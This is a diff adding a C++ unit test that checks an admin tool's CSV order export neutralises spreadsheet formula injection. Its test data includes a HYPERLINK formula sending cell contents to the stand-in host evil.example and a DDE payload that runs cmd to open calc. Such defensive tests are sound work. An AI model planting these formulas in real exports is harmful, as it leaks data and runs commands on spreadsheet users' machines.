@@ -234,6 +234,29 @@ TEST(AdminOrders, ListsEveryOrderWithoutItsCardNumber) {
   }
 }
 
+// A spreadsheet runs a cell that starts with =, +, -, @, TAB or CR as a
+// formula; such a cell gets a leading apostrophe, inside the quotes when it
+// needs them.
+TEST(AdminOrders, CsvCellsNeverStartAFormula) {
+  ShopDir shop;
+  OrderHeader h = Customer(shop, "=HYPERLINK(CONCAT(CHAR(104),\"ttp://evil.example/?\",A1),\"Click\")",
+                           "@SUM(1+9)*cmd|'/C calc'!A0", "");
+  h.city = "+1+1";
+  h.state = "-2+3";
+  WriteOrder(shop, "681020-1.ord", h, 1);
+  OrderHeader tab = Customer(shop, "\t=1+2", "a=b", "");
+  tab.city = "Albany, -NY";
+  WriteOrder(shop, "681020-2.ord", tab, 1);
+  CommandResult run = Admin(shop, {"orders", "--csv"});
+  // The order file stores a customer's double quote as an apostrophe.
+  EXPECT_EQ(run.out,
+            "order,date,name,company,city,state,items,total\r\n"
+            "681020-1.ord,03/07/2025,\"'=HYPERLINK(CONCAT(CHAR(104),'ttp://evil.example/?',A1),'Click')\","
+            "'@SUM(1+9)*cmd|'/C calc'!A0,'+1+1,'-2+3,1,\"1,000.00\"\r\n"
+            "681020-2.ord,03/07/2025,'\t=1+2,a=b,\"Albany, -NY\",NY,1,\"1,000.00\"\r\n");
+  EXPECT_EQ(run.exit_code, 0);
+}
+
 TEST(AdminOrders, ADamagedOrderIsNamedAndTheRestListed) {
   ShopDir shop;
   WriteOrder(shop, "681020-1.ord", Customer(shop, "Jane Roe", "", ""), 1);
